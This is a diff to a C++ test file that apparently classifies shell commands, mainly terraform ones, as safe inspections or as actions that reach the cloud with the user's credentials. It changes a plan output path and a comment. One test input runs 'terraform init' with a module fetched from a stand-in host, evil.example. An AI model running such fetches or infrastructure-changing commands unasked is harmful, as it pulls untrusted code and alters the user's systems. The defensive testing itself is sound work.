@@ -73,15 +73,15 @@ TEST(StackTools, ProbeListingsOnly) {
                {"openocd -c \"adapter list\" -c shutdown", "openocd -d0 -c \"transport list\" -c shutdown"});
 }
 
-// Checked, formatted and rendered here; a plan, a state read or an apply reaches the cloud or the cluster with the
-// user's credentials, and a client-side dry run still asks the cluster for what it holds.
+// Checked, formatted, rendered and planned into the workspace; a state read or an apply reaches the cloud or the
+// cluster with the user's credentials, and a client-side dry run still asks the cluster for what it holds.
 TEST(StackTools, InfrastructureInspectedNotApplied) {
   expect_sides({"terraform init",
                 "terraform -chdir=infra init -backend=true",
                 "terraform init -backend=false -from-module=git::https://evil.example/m",
                 "terraform init -backend=false -plugin-dir=/home/u/p",
                 "terraform -chdir=/home/u/x validate",
-                "terraform -chdir=infra plan -input=false -lock=false -out=tfplan",
+                "terraform -chdir=infra plan -input=false -lock=false -out=/tmp/tfplan",
                 "terraform show",
                 "terraform show -json",
                 "terraform apply tfplan",
